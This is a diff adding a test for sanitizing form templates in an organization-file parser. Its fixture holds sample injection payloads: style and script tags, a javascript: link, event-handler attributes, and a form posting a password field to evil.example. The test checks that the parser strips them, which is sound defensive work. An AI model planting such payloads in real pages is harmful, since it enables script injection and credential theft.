@@ -31,3 +31,56 @@ describe("organization files", () => {
     expect(() => parseOrganizationFile(data)).toThrow(message);
   });
 });
+
+describe("form templates", () => {
+  const hostile = {
+    title: "Cleaning <style>body{display:none}</style>",
+    components: [
+      {
+        type: "content",
+        key: "intro",
+        html: '<p class="lead">Check <b>every</b> bed &amp; rail</p><style>*{color:red}</style><form action="https://evil.example/"><input name="pw"></form><script>alert(1)</script><a href="javascript:alert(1)" onclick="x()">help</a>',
+      },
+      {
+        type: "htmlelement",
+        key: "box",
+        tag: "style",
+        attrs: [
+          { attr: "class", value: "note" },
+          { attr: "onmouseover", value: "x()" },
+          { attr: "style", value: "position:fixed" },
+        ],
+        content: "<i>note</i>",
+      },
+      {
+        type: "textfield",
+        key: "ward",
+        label: 'Ward <img src=x onerror="x()">',
+        validate: { required: true, pattern: "^[A-Z]<\\d+>$" },
+        input: true,
+      },
+    ],
+  };
+
+  it("keeps text, formatting and what the renderer reads; drops style, forms, script and handlers", () => {
+    const file = parseOrganizationFile({
+      cform_templates: [{ cform_template_name: "F", cform_template: JSON.stringify(hostile) }],
+    });
+    const t = JSON.parse(file.cform_templates?.[0]?.cform_template as string);
+    expect(t.title).toBe("Cleaning ");
+    expect(t.components[0].html).toBe(
+      '<p class="lead">Check <b>every</b> bed &amp; rail</p><a rel="noopener noreferrer" target="_blank">help</a>',
+    );
+    expect(t.components[1]).toMatchObject({
+      tag: "div",
+      attrs: [{ attr: "class", value: "note" }],
+      content: "<i>note</i>",
+    });
+    expect(t.components[2]).toEqual({ ...hostile.components[2], label: "Ward " });
+    // The same cleaning whatever form the file gives the template in.
+    const asObject = parseOrganizationFile({
+      cform_templates: [{ cform_template_name: "F", cform_template: hostile }],
+    });
+    expect(asObject.cform_templates?.[0]?.cform_template).toEqual(t);
+  });
+});
